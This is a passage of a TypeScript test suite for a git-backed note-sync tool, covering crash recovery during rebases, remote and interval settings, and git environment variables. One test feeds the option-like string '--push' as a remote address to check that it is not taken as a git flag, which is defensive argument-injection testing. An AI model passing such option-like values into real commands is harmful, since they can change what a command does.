    assert.ok(g(vault, 'grep', '-l', '-F', 'pending', 'HEAD').trim());
  });

  test('a kill while a stopped pick was writing its own files: their stale locks go, and the next sync merges', async () => {
    const { vault, remote, local } = await fetchedBeforeRebase(['A/index.md', 'A local\n'], ['A/index.md', 'A remote\n']);
    try {
      g(vault, 'rebase', '-q', 'origin/main');
    } catch {
      // stops on the conflict
    }
    // What git had locked when it was killed, from a run before this one.
    const old = new Date(Date.now() - 2 * 60_000);
    for (const name of ['MERGE_MSG.lock', 'CHERRY_PICK_HEAD.lock']) {
      fs.writeFileSync(path.join(vault, '.git', name), '');
      fs.utimesSync(path.join(vault, '.git', name), old, old);
    }
    write(vault, 'Notes/pending.md', 'pending\n');
    assert.equal(recoverQuietly(vault), INTERRUPTED);
    assert.deepEqual(fs.readdirSync(path.join(vault, '.git')).filter((f) => f.endsWith('.lock')), []);
    assertBackOnMain(vault, local);
    commitAll(vault, 'Settle');
    const r = await syncNow(vault);
    assert.equal(r.ok, true, JSON.stringify(r));
    assert.equal(read(vault, 'A/index.md'), 'A remote\n');
    assert.ok(g(vault, 'grep', '-l', '-F', 'pending', 'HEAD').trim());
    assert.equal(g(vault, 'rev-parse', 'main'), g(remote, 'rev-parse', 'main'));
  });

  test('a kill inside the checkout of the rebase base, files half switched: the next opening still goes back to main', async () => {
    const { vault, local } = await fetchedBeforeRebase(['A/index.md', 'A local\n'], ['B/index.md', 'B remote\n']);
    g(vault, 'checkout', '-q', '--detach', 'origin/main');
    // The file git had not switched yet still holds main's text.
    write(vault, 'A/index.md', 'A local\n');
    assert.equal(recoverQuietly(vault), INTERRUPTED);
    assertBackOnMain(vault, local);
    assert.equal(read(vault, 'A/index.md'), 'A local\n');
    commitAll(vault, 'Settle');
    ok(await syncNow(vault));
    assert.equal(read(vault, 'B/index.md'), 'B remote\n');
    assert.equal(read(vault, 'A/index.md'), 'A local\n');
  });

  test('at least twenty seeded kills: the next opening undoes the rebase, the next sync keeps every acknowledged edit', async () => {
    const base = Number(process.env.CRASH_SEED) || Date.now() % 100000;
    const seeds = [...KEPT_SEEDS, ...Array.from({ length: RUNS }, (_, i) => base + i)];
    let next = 0;
    const failures: string[] = [];
    async function worker(): Promise<void> {
      while (next < seeds.length) {
        const seed = seeds[next++];
        if (process.env.CRASH_TRACE) process.stderr.write(`seed ${seed} ${new Date().toISOString()}\n`);
        try {
          await crashRun(seed);
        } catch (err) {
          failures.push(`seed ${seed}: ${(err as Error).message}`);
        }
      }
    }
    // One at a time: a process runs one sync at a time, whichever vault asks.
    await worker();
    assert.deepEqual(failures, []);
    console.log(`# ${recovered} of ${seeds.length} kills fell inside a rebase`);
  });
});

describe('settings', () => {
  test('setRemote adds, replaces and removes origin', async () => {
    const vault = gitVault('remote-setting');
    assert.equal((await setRemote(vault, '')).remote, '');
    assert.equal((await setRemote(vault, '  /tmp/one.git ')).remote, '/tmp/one.git');
    assert.equal((await setRemote(vault, 'file:///tmp/two.git')).remote, 'file:///tmp/two.git');
    // An address that looks like an option stays an address.
    assert.equal((await setRemote(vault, '--push')).remote, '--push');
    assert.equal((await setRemote(vault, '')).remote, '');
    assert.equal(g(vault, 'remote').trim(), '');
  });

  test('setRemote passes git’s failure on', async () => {
    const notRepo = fresh('not-a-repo');
    fs.mkdirSync(notRepo);
    await assert.rejects(setRemote(notRepo, '/tmp/x.git'), /^Error: git remote failed: \S/);
  });

  test('interval: only the four choices, anything else stored reads as 30', async () => {
    const vault = gitVault('interval');
    await assert.rejects(setSyncEvery(vault, 45), { message: 'Pick one of 15, 30, 60, 300 seconds' });
    assert.equal((await setSyncEvery(vault, '60')).everySec, 60);
    assert.equal(loadConfig().syncEverySec, 60);
    saveConfig({ ...loadConfig(), syncEverySec: 45 });
    assert.equal(syncEverySec(), 30);
    saveConfig({ ...loadConfig(), syncEverySec: undefined });
    assert.equal(syncEverySec(), 30);
  });

  test('the switch is stored under the resolved folder and follows a move', async () => {
    const vault = gitVault('switch');
    saveConfig({ ...loadConfig(), sync: 'nonsense' });
    assert.equal((await syncInfo(vault)).enabled, false);
    assert.equal((await setEnabled(vault + '/', true)).enabled, true);
    assert.deepEqual(loadConfig().sync, { [path.resolve(vault)]: true });
    const moved = fresh('moved');
    moveSyncSetting(vault, moved);
    assert.deepEqual(loadConfig().sync, { [moved]: true });
    moveSyncSetting(vault, fresh('elsewhere'));
    assert.deepEqual(loadConfig().sync, { [moved]: true });
    await setEnabled(moved, false);
    assert.deepEqual(loadConfig().sync, {});
  });
});

describe('git environment', () => {
  test('every call runs with prompts off, no editor and an ssh that never asks', async () => {
    const vault = gitVault('env');
    const log = path.join(root, 'env.log');
    const wrapper = path.join(root, 'git-wrapper.sh');
    const real = execFileSync('sh', ['-c', 'command -v git'], { encoding: 'utf8' }).trim();
    fs.writeFileSync(
      wrapper,
      `#!/bin/sh\necho "$GIT_TERMINAL_PROMPT|$GIT_EDITOR|$GIT_SSH_COMMAND|$FROM_BUILD_ENV|$FROM_TOOL" >> "${log}"\nexec "${real}" "$@"\n`,
    );
    fs.chmodSync(wrapper, 0o755);
    useGit({ bin: wrapper, env: { FROM_TOOL: 'tool' } });
    try {
      configureSync({ env: () => ({ ...process.env, FROM_BUILD_ENV: 'build', GIT_TERMINAL_PROMPT: '1' }) });
      await syncInfo(vault);
      const lines = fs.readFileSync(log, 'utf8').trim().split('\n');
      assert.deepEqual([...new Set(lines)], ['0|true|ssh -o BatchMode=yes|build|tool']);
    } finally {
      useGit({});
    }
  });
});
